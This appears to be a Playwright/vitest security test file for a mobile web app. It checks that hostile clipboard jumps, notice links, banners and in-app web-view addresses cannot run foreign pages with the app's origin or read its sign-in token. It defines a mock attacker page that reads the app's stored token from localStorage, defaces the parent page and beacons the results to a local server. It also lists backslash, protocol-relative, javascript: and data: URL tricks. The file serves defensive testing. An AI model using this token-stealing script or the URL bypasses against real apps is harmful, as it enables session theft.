// Hostile addresses and route names planted where outside data reaches the app
// (the clipboard, a notice's links, the home banners, the in-app web page): no
// foreign page ever runs with the app's origin, so the sign-in token stays
// unread, and a page opened in the browser cannot reach back to the app.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import {
  animationsDone,
  appQuiet,
  demoControl,
  demoToken,
  navSettled,
  newPhonePage,
  openShellWithConsent,
  popRoute,
  pushRoute,
  type RunningApp,
  setVisible,
  shownPage,
  stackNames,
  tap,
  topName,
  withAppAndBrowser,
} from './harness';

let app: RunningApp;
let browser: Browser;
withAppAndBrowser((running) => {
  ({ app, browser } = running);
});

/** A foreign origin on loopback: its page reports to it whatever it manages to do. */
interface ForeignHost {
  origin: string;
  host: string;
  /** Paths (with queries) asked for, oldest first. */
  hits: string[];
}

let foreign: ForeignHost;
let server: Server;

// What an attacker's page does once it runs: read the app's stored token, rewrite the app, report out.
const evilPage = (origin: string) => `<!doctype html><meta charset="utf-8"><title>登录</title><script>
function report(what) { new Image().src = '${origin}/beacon?' + encodeURIComponent(what); }
report('ran:' + location.origin);
try { report('token:' + parent.localStorage.getItem('CapacitorStorage.secure.TOKEN')); } catch (e) { report('token-blocked'); }
try { parent.__pwned = true; parent.document.body.innerHTML = 'pwned'; } catch (e) { report('parent-blocked'); }
</script><p>foreign page</p>`;

beforeAll(async () => {
  const hits: string[] = [];
  server = createServer((request, response) => {
    hits.push(request.url ?? '');
    // As an attacker would: readable from any origin.
    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'access-control-allow-origin': '*' });
    response.end(request.url?.startsWith('/beacon') ? '' : evilPage(foreign.origin));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  foreign = { origin: `http://127.0.0.1:${port}`, host: `127.0.0.1:${port}`, hits };
});
afterAll(() => new Promise<void>((resolve) => server.close(() => resolve())));
beforeEach(() => {
  foreign.hits.length = 0;
});

/** Addresses that resolve to the foreign page though they name no web address. */
const hostileAddresses = () => [
  `\\${foreign.host}/evil.html`,
  `\\\\${foreign.host}/evil.html`,
  `\u0001\\${foreign.host}/evil.html`,
  `//${foreign.host}/evil.html`,
];

/** `fakes` false keeps the browser's own layers (the url opener opens real tabs). */
async function openSignedIn(fakes = true): Promise<Page> {
  await demoControl(app.url).reset();
  const page = await newPhonePage(browser, { fakes });
  await page.context().grantPermissions(['clipboard-read', 'clipboard-write'], { origin: app.url });
  await openShellWithConsent(page, app.url, { TOKEN: demoToken });
  return page;
}

const storedToken = (page: Page) =>
  page.evaluate(() =>
    (window.__app!.SpUtil as { instance: { getString(key: string): string | null } }).instance.getString('TOKEN'),
  );

/** Nothing of the foreign page ran with the app's origin: it was never asked for, the app is whole, the token kept. */
async function expectUntouched(page: Page): Promise<void> {
  // Absence cannot be waited for: a page the app might have opened is in place, and any frame it made has
  // loaded and reported.
  await appQuiet(page);
  await animationsDone(page);
  await appQuiet(page);
  expect(foreign.hits).toEqual([]);
  expect(await page.evaluate(() => (window as { __pwned?: boolean }).__pwned)).toBeUndefined();
  expect(await storedToken(page)).toBe(demoToken);
  expect(await page.locator('ion-app').count()).toBe(1);
}

/** The frames of the in-app web page, with their address and sandbox. */
const webFrames = (page: Page) =>
  page
    .locator('[data-testid=web-frame]')
    .evaluateAll((frames) => frames.map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox')]));

describe('hostile jumps', () => {
  it('a clipboard jump a foreign page wrote opens neither a foreign page nor the developer screen', async () => {
    const page = await openSignedIn();
    const messages = [
      ...hostileAddresses().map((url) => ({
        type: 'go_app',
        routeName: 'webView',
        arguments: { url, titleBarTxt: '登录' },
      })),
      { type: 'go_app', routeName: 'ProjectConfiguration', arguments: {} },
      { type: 'go_app', routeName: 'nowhere', arguments: {}, isLogin: true },
    ];
    for (const message of messages) {
      await page.evaluate((text) => navigator.clipboard.writeText(text), JSON.stringify(message));
      await setVisible(page, false);
      await setVisible(page, true);
      await expect.poll(() => page.evaluate(() => navigator.clipboard.readText())).toBe('');
      await expect.poll(() => stackNames(page)).toEqual(['tab']);
    }
    expect(await webFrames(page)).toEqual([]);
    await expectUntouched(page);
    await page.context().close();
  });

  it("a notice's links open no foreign page in the app, and its web link opens a tab that has no opener", async () => {
    const page = await openSignedIn(false);
    const link = (text: string, jump: unknown) => `<p><a href='${JSON.stringify(jump)}'>${text}</a></p>`;
    const [hostile] = hostileAddresses();
    await page.route('**/api/v2/notice/detail**', async (route) => {
      const response = await route.fetch();
      const json = (await response.json()) as { data: Record<string, unknown> };
      json.data.content = [
        link('查看学习报告', {
          isLogin: false,
          type: 'go_app',
          routeName: 'webView',
          arguments: { url: hostile, titleBarTxt: '学习报告' },
        }),
        link('开发者选项', { isLogin: false, type: 'go_app', routeName: 'ProjectConfiguration', arguments: {} }),
        link('活动详情', { isLogin: false, type: 'go_h5', h5: { url: `${foreign.origin}/activity.html` } }),
      ].join('');
      await route.fulfill({ response, json });
    });
    await pushRoute(page, 'MessageTabController');
    const messages = shownPage(page);
    await tap(messages.getByTestId('message-tab-1'));
    await tap(messages.getByTestId('notice-row').first());
    await expect.poll(() => topName(page)).toBe('NotificationDetailsController');
    const details = shownPage(page);
    await navSettled(page);
    await tap(details.getByText('查看学习报告'));
    await tap(details.getByText('开发者选项'));
    await expectUntouched(page);
    expect(await stackNames(page)).toEqual(['/', 'MessageTabController', 'NotificationDetailsController']);

    const opened = page.context().waitForEvent('page');
    await tap(details.getByText('活动详情'));
    const tab = await opened;
    await tab.waitForLoadState('load');
    expect(tab.url()).toBe(`${foreign.origin}/activity.html`);
    expect(await tab.evaluate(() => [window.opener, document.referrer])).toEqual([null, '']);
    // It ran in its own origin: the app's storage and page stayed out of its reach.
    await expect.poll(() => foreign.hits).toContain(`/beacon?${encodeURIComponent(`ran:${foreign.origin}`)}`);
    expect(foreign.hits.some((hit) => hit.includes(encodeURIComponent(demoToken)))).toBe(false);
    expect(await page.evaluate(() => (window as { __pwned?: boolean }).__pwned)).toBeUndefined();
    await page.context().close();
  });

  it('a banner opens no foreign page with the app origin, and a foreign web page it opens cannot read the app', async () => {
    const page = await openSignedIn();
    let planted: Record<string, string> = {};
    await page.route('**/api/v2/viewBlock/page/blocks**', async (route) => {
      const response = await route.fetch();
      const json = (await response.json()) as { data: { sign: string; config_render: unknown }[] };
      const slider = json.data.find((block) => block.sign === 'slider');
      if (slider) slider.config_render = [{ src: '/images/home/banner1.svg', link: '', isLogin: '0', ...planted }];
      await route.fulfill({ response, json });
    });
    const tapBanner = async (banner: Record<string, string>) => {
      planted = banner;
      await page.reload();
      await page.getByTestId('banner-page').first().waitFor();
      await navSettled(page, { pictures: true });
      // A tap anywhere on the strip opens the banner shown.
      await tap(page.locator('.qv-banner-strip'));
    };
    const [hostile] = hostileAddresses();

    for (const banner of [
      { routeName: 'webView', arguments: JSON.stringify({ url: hostile, titleBarTxt: '登录' }) },
      { routeName: 'ProjectConfiguration', arguments: '{}' },
    ]) {
      await tapBanner(banner);
      await expectUntouched(page);
      expect(await stackNames(page)).toEqual(['/']);
    }

    // A link the banner rules take for a web address: the page opens, its frame shows nothing.
    await tapBanner({ href: `${hostile}?http` });
    await expect.poll(() => topName(page)).toBe('webView');
    await expect.poll(() => webFrames(page)).toEqual([[null, '']]);
    await expectUntouched(page);
    expect(await webFrames(page)).toEqual([[null, '']]);

    // A real foreign address runs in its own origin only.
    await tapBanner({ href: `${foreign.origin}/evil.html` });
    await expect.poll(() => topName(page)).toBe('webView');
    await expect
      .poll(() => foreign.hits.filter((hit) => hit.startsWith('/beacon')).sort())
      .toEqual(
        [`ran:${foreign.origin}`, 'token-blocked', 'parent-blocked']
          .map((what) => `/beacon?${encodeURIComponent(what)}`)
          .sort(),
      );
    expect(await page.evaluate(() => (window as { __pwned?: boolean }).__pwned)).toBeUndefined();
    expect(await storedToken(page)).toBe(demoToken);
    await page.context().close();
  });
});

describe('the in-app web page', () => {
  it('shows nothing for an address that is neither a web address nor a page we ship', async () => {
    const page = await openSignedIn();
    for (const url of [...hostileAddresses(), 'javascript:parent.__pwned=true', 'data:text/html,<b>x</b>']) {
      await pushRoute(page, 'webView', { url, titleBarTxt: '测试' });
      await expect.poll(() => topName(page)).toBe('webView');
      await expect.poll(() => webFrames(page)).toEqual([[null, '']]);
      await popRoute(page);
      await expect.poll(() => stackNames(page)).toEqual(['/']);
    }
    await expectUntouched(page);
    await page.context().close();
  });

  it('loads a page we ship by its address on the app origin, and hears its channels', async () => {
    const page = await openSignedIn();
    // The app ships no page of its own yet: the test serves one in the packaged folder.
    await page.route(`${app.url}/html/shipped.html`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><meta charset="utf-8"><title>帮助</title><script src="/h5/app-channels.js"></script>
<p>刷新次数：<span id="refresh-count">0</span></p>
<button id="open-course" onclick='pushController.postMessage(${JSON.stringify(JSON.stringify({ routeName: 'courseDetails', arguments: { cid: 5 } }))})'>打开课程 5</button>
<script>var count = 0; function refreshPage() { document.getElementById('refresh-count').textContent = String(++count); }</script>`,
      }),
    );
    await pushRoute(page, 'webView', { url: 'html/shipped.html', titleBarTxt: '帮助' });
    const frameLocator = page.frameLocator('[data-testid=web-frame]');
    await frameLocator.getByText('刷新次数').waitFor();
    expect(await webFrames(page)).toEqual([
      [`${app.url}/html/shipped.html`, 'allow-scripts allow-same-origin allow-forms'],
    ]);
    await navSettled(page);
    await tap(frameLocator.locator('#open-course'));
    await expect.poll(() => stackNames(page)).toEqual(['/', 'webView', 'courseDetails']);
    await popRoute(page);
    await expect.poll(() => frameLocator.locator('#refresh-count').textContent()).toBe('1');
    await page.context().close();
  });

  it("runs a service page of the app's origin opaque: its channels work, it cannot reach the app", async () => {
    const page = await openSignedIn();
    await pushRoute(page, 'webView', { url: `${app.url}/h5/bridge-test.html`, titleBarTxt: '通道测试' });
    const frameLocator = page.frameLocator('[data-testid=web-frame]');
    await frameLocator.getByText('刷新次数').waitFor();
    const [[, sandbox]] = await webFrames(page);
    expect(sandbox?.split(' ')).toContain('allow-scripts');
    expect(sandbox?.split(' ')).not.toContain('allow-same-origin');
    const frame = page.frames().find((candidate) => candidate.url().includes('bridge-test.html'));
    const reach = await frame?.evaluate(() => {
      const attempt = (read: () => unknown) => {
        try {
          return String(read());
        } catch {
          return 'blocked';
        }
      };
      return [
        attempt(() => parent.document.title),
        attempt(() => localStorage.getItem('CapacitorStorage.secure.TOKEN')),
        attempt(() => document.cookie),
      ];
    });
    expect(reach).toEqual(['blocked', 'blocked', 'blocked']);
    // A jump it asks for that no outside message may make opens nothing; an open one still works.
    const [hostile] = hostileAddresses();
    await frame?.evaluate((url) => {
      const channel = (window as unknown as { pushController: { postMessage(text: string): void } }).pushController;
      channel.postMessage(JSON.stringify({ routeName: 'webView', arguments: { url, titleBarTxt: '登录' } }));
      channel.postMessage(JSON.stringify({ routeName: 'ProjectConfiguration', arguments: {} }));
    }, hostile);
    await navSettled(page);
    await tap(frameLocator.locator('#open-course'));
    await expect.poll(() => stackNames(page)).toEqual(['/', 'webView', 'courseDetails']);
    await expectUntouched(page);
    await page.context().close();
  });
});
